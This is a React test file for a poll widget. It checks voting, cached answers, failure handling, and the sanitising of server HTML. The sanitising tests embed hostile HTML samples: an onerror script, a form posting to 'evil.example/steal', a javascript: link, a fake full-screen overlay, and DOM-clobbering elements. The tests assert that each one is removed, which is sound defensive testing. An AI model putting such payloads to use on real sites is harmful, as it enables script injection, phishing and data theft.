// @vitest-environment jsdom
import { PollRepository } from '@/repositories/poll_repository';
import { act, fireEvent, render, screen, waitFor, within } from '@testing-library/react';
import { captureLogs } from '../../../../test/fakes/logs';
import { PathFakeApi as FakeApi } from '../../../../test/fakes/path_api';
import { FetchDataException } from '@/api/exceptions';
import { setPlatformForTests } from '@/platform/device';
import { CacheService } from '@/services/cache/cache_service';
import { DatabaseService } from '@/services/cache/db_service';
import { loadSqlJs, SqlJsDriver } from '@/services/cache/sqljs_driver';
import { WithLanguage } from '../../../../test/fakes/with_language';
import { PollBloc } from './poll_bloc';
import { PollContentWidget } from './poll_content_widget';

/**
 * Read by the failed-vote test, which looks for a line starting with "error  EX :".
 */
const logs = captureLogs();
let cache: CacheService;

// Each test uses poll 8, so an answer left over from an earlier test would make the poll open on
// its results; the database and cache are therefore built anew.
beforeEach(async () => {
  setPlatformForTests('android');
  const driver = new SqlJsDriver(await loadSqlJs());
  const db = new DatabaseService(async () => driver);
  await db.initDatabase();
  cache = new CacheService(db, () => undefined);
});

afterEach(() => setPlatformForTests(undefined));

/**
 * Option ids start at 5: `poll([1, 7])` gives option 5 one vote and option 6 seven. The body
 * carries an `onerror` handler so that sanitising can be observed.
 */
const poll = (votes: number[]) => ({
  id: 8,
  name: 'Which bridge?',
  bodyContent: '<p>Pick one<img src="x" onerror="window.__pwned = 1"></p>',
  pollOptions: votes.map((v, i) => ({ id: i + 5, name: `Option ${i + 5}`, votes: v })),
});

/** A vote answer the test releases when it wants to see the sending state first. */
function deferred<T>() {
  // The promise runs its executor at once, so `resolve` is assigned before it is returned; the `!`
  // tells the type checker so.
  let resolve!: (value: T) => void;
  const promise = new Promise<T>((r) => (resolve = r));
  return { promise, resolve };
}

function mount(answers: Record<string, unknown>) {
  const api = new FakeApi(answers);
  const bloc = new PollBloc(new PollRepository(api, cache));
  render(
    <WithLanguage code="en" strings={{ yourVote: 'Your vote', voteNotSent: 'Your vote was not sent.' }}>
      <PollContentWidget pollId={8} bloc={bloc} />
    </WithLanguage>,
  );
  return { api, bloc };
}

const rows = () => [...document.querySelectorAll<HTMLElement>('[data-poll-option]')];
/**
 * A row draws its labels twice, and `querySelector` takes the first copy. Null stands for a row
 * without a percentage, which is how an unanswered poll looks.
 */
const percents = () => rows().map((r) => r.querySelector('.labels [data-poll-percent]')?.textContent ?? null);
const checks = () => rows().map((r) => r.querySelector('[data-poll-check]')?.getAttribute('data-poll-check'));
const votes = (api: FakeApi) => api.seen.filter((s) => s.path === 'polls/vote').length;

describe('PollContentWidget', () => {
  it('shows placeholder bars until the poll arrives, and keeps them when it never does', async () => {
    // With nothing cached and the request failing, the bloc emits no state, so `poll` stays
    // undefined and the placeholder remains.
    const { bloc } = mount({ 'polls/8': new FetchDataException() });
    await act(() => bloc.settle());
    expect(document.querySelector('[data-poll-placeholder]')).not.toBeNull();
    expect(document.querySelectorAll('[data-poll-placeholder] [data-loader]')).toHaveLength(5);
  });

  it('votes once: the options are covered while sending, then bars, percentages and the check appear', async () => {
    // Holding the answer back keeps the bloc in its loading state long enough to test the second
    // tap.
    const answer = deferred<unknown>();
    const { api } = mount({
      'polls/8': poll([1, 1, 0]),
      'polls/vote': () => answer.promise,
    });
    await screen.findByRole('heading', { name: 'Which bridge?' });
    // The server's HTML is shown without its script.
    expect(screen.getByText('Pick one')).toBeInTheDocument();
    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
    expect(document.querySelector('img[onerror]')).toBeNull();
    expect(percents()).toEqual([null, null, null]);

    fireEvent.click(screen.getByRole('button', { name: /Option 6/ }));
    await waitFor(() => expect(document.querySelector('[data-poll-sending]')).not.toBeNull());
    // Covered: a second tap sends nothing.
    fireEvent.click(screen.getByRole('button', { name: /Option 5/ }));
    expect(votes(api)).toBe(1);

    await act(async () =>
      answer.resolve([
        { id: 5, count: 1 },
        { id: 6, count: 2 },
        { id: 7, count: 0 },
      ]),
    );
    // The new counts add up to 3. For one vote, floor((20000 + 3) / 6) is 3333 hundredths, or
    // 33.33%; for two, floor((40000 + 3) / 6) is 6667, or 66.67%.
    await waitFor(() => expect(percents()).toEqual(['33.33%', '66.67%', '0.00%']));
    expect(document.querySelector('[data-poll-sending]')).toBeNull();
    expect(checks()).toEqual(['hidden', 'shown', 'hidden']);
    // The zero-vote option has no visible bar; the others are as long as their share.
    expect(
      rows().map((r) => Number(r.querySelector('[data-poll-bar]')?.getAttribute('data-poll-bar'))),
    ).toEqual([1 / 3, 2 / 3, 0]);
    // The chosen row says so to screen readers; answered rows are no longer buttons.
    expect(within(rows()[1]!).getByText('Your vote')).toBeInTheDocument();
    expect(screen.queryAllByRole('button')).toEqual([]);
    // An answered row is a plain `div` without a click handler, so the request count must stay at
    // one.
    fireEvent.click(rows()[0]!.querySelector('.stack')!);
    expect(votes(api)).toBe(1);
  });

  it('opens on the results when this reader voted before, and taps do nothing', async () => {
    // Stored before mounting, because the bloc looks the answer up while it loads the poll.
    await cache.insertPollAns(8, 5);
    const { api } = mount({ 'polls/8': poll([1, 7]) });
    // The total is 8, so the shares are 1/8 and 7/8.
    await waitFor(() => expect(percents()).toEqual(['12.50%', '87.50%']));
    expect(checks()).toEqual(['shown', 'hidden']);
    expect(screen.queryAllByRole('button')).toEqual([]);
    fireEvent.click(rows()[1]!.querySelector('.stack')!);
    expect(votes(api)).toBe(0);
  });

  it('opens the options again after a failed vote, without showing results', async () => {
    const { api, bloc } = mount({ 'polls/8': poll([2, 2]), 'polls/vote': new FetchDataException() });
    fireEvent.click(await screen.findByRole('button', { name: /Option 5/ }));
    await act(() => bloc.settle());
    await waitFor(() => expect(document.querySelector('[data-poll-sending]')).toBeNull());
    expect(percents()).toEqual([null, null]);
    expect(screen.getByRole('alert')).toHaveTextContent('Your vote was not sent.');
    expect(logs.some((l) => l.startsWith('error  EX :'))).toBe(true);
    // Nothing was remembered, and the reader can try again.
    expect(await cache.getPollAns(8)).toBeUndefined();
    fireEvent.click(screen.getByRole('button', { name: /Option 6/ }));
    await act(() => bloc.settle());
    expect(votes(api)).toBe(2);
  });

  it('counts a vote once when the server takes it but its answer cannot be read', async () => {
    let pollLoads = 0;
    const { api, bloc } = mount({
      'polls/8': () => Promise.resolve(poll(pollLoads++ === 0 ? [2, 2] : [3, 2])),
      'polls/vote': 'OK',
    });
    fireEvent.click(await screen.findByRole('button', { name: /Option 5/ }));
    await act(() => bloc.settle());
    // The reloaded poll holds the vote; the choice is marked and no option can be tapped again.
    await waitFor(() => expect(percents()).toEqual(['60.00%', '40.00%']));
    expect(checks()).toEqual(['shown', 'hidden']);
    expect(screen.queryAllByRole('button')).toEqual([]);
    expect(screen.queryByRole('alert')).toBeNull();
    fireEvent.click(rows()[1]!.querySelector('.stack')!);
    await act(() => bloc.settle());
    expect(votes(api)).toBe(1);
    expect(await cache.getPollAns(8)).toBe(5);
  });
});

describe('PollContentWidget body', () => {
  it.each([
    ['a form that would post elsewhere', '<form action="https://evil.example/steal"><input name="q"></form>'],
    ['a style element', '<style>body{display:none}</style>'],
    ['a fixed cover', '<div style="position:fixed;inset:0;background:red">fake screen</div>'],
    ['a form clobbering a global', '<form id="__lumoDevice"></form><img name="__lumoDevice">'],
    ['a script address', '<a href="javascript:window.__pwned=1">tap</a>'],
  ])('draws %s through the app allow-list', async (_name, html) => {
    mount({ 'polls/8': { ...poll([1, 1]), bodyContent: `<p>Intro</p>${html}` } });
    await screen.findByText('Intro');
    const body = document.querySelector('[data-block="poll"] [data-html-view]');
    expect(body).not.toBeNull();
    expect(body!.querySelector('form, input, style, [style], [id], [name], [class=""]')).toBeNull();
    expect(body!.querySelector('a[href^="javascript"]')).toBeNull();
    expect((window as { __lumoDevice?: unknown }).__lumoDevice).toBeUndefined();
    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
  });
});
